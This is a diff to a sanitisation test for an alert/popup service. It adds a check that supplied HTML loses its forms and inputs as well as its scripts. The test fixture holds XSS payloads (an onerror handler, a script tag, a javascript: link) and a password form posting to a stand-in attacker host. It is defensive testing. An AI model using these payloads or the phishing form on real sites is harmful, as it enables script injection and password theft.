@@ -223,14 +223,18 @@ describe('AlertService', () => {
         (alerts: AlertService, html: string) =>
           alerts.customTwoButtonsAgePopup(html, 'alerts.NO', 'alerts.YES', 'Vous avez 18 ans ?'),
       ],
-    ])('%s shows the markup without its scripts', async (_case, open) => {
+    ])('%s shows the markup without its scripts or forms', async (_case, open) => {
+      // The toolkit's own sanitiser keeps a form and its fields (a password prompt posting
+      // elsewhere); only the app's sanitiser removes them.
       const html =
         '<p>Vente <strong>réservée</strong></p><img src="x" onerror="alert(1)"><script>alert(2)</script>' +
-        '<a href="javascript:alert(3)">lien</a>';
+        '<a href="javascript:alert(3)">lien</a>' +
+        '<form action="https://attacker.example/"><input type="password" name="pw"></form>';
       await open(setUp(), html);
       const message = messageOf(shownAlert());
       expect(message.querySelector('strong')?.textContent).toBe('réservée');
       expect(message.innerHTML).not.toMatch(/script|onerror|javascript:/);
+      expect(message.querySelector('form, input')).toBeNull();
     });
   });
 
